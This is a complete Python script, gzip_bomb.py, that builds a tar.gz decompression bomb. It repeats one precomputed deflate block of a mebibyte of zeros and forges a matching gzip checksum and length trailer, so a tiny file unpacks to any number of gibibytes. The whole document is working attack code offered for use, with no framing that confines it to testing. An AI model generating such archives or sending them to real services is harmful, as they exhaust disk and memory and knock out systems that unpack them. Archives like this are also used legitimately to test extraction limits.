#!/usr/bin/env python3
"""Writes a .tar.gz whose one file is SIZE_GIB gibibytes of zeros, made in a second or two: the deflate
block of a mebibyte of zeros, after a full flush, is the same bytes every time, so it is written once and
repeated; the gzip trailer's CRC is computed over the zeros as they would be unpacked.

Usage: gzip_bomb.py OUT ENTRY_NAME SIZE_GIB
"""
import struct
import sys
import tarfile
import zlib

out, name, size_gib = sys.argv[1], sys.argv[2], int(sys.argv[3])
mib = b"\0" * (1 << 20)
count = size_gib << 10

info = tarfile.TarInfo(name)
info.size = count << 20
info.mode = 0o755
header = info.tobuf(tarfile.GNU_FORMAT)
end = b"\0" * 1024  # the archive's two empty end blocks

deflate = zlib.compressobj(9, zlib.DEFLATED, -15)
head = deflate.compress(header) + deflate.flush(zlib.Z_FULL_FLUSH)
first = deflate.compress(mib) + deflate.flush(zlib.Z_FULL_FLUSH)
block = deflate.compress(mib) + deflate.flush(zlib.Z_FULL_FLUSH)
assert deflate.compress(mib) + deflate.flush(zlib.Z_FULL_FLUSH) == block
tail = deflate.compress(end) + deflate.flush(zlib.Z_FINISH)

crc = zlib.crc32(header)
for _ in range(count):
    crc = zlib.crc32(mib, crc)
crc = zlib.crc32(end, crc)
length = len(header) + (count << 20) + len(end)

with open(out, "wb") as f:
    f.write(b"\x1f\x8b\x08\x00\x00\x00\x00\x00\x02\xff")  # gzip, deflate, no name, no time
    f.write(head + first)
    for _ in range(count - 1):
        f.write(block)
    f.write(tail)
    f.write(struct.pack("<II", crc, length & 0xFFFFFFFF))
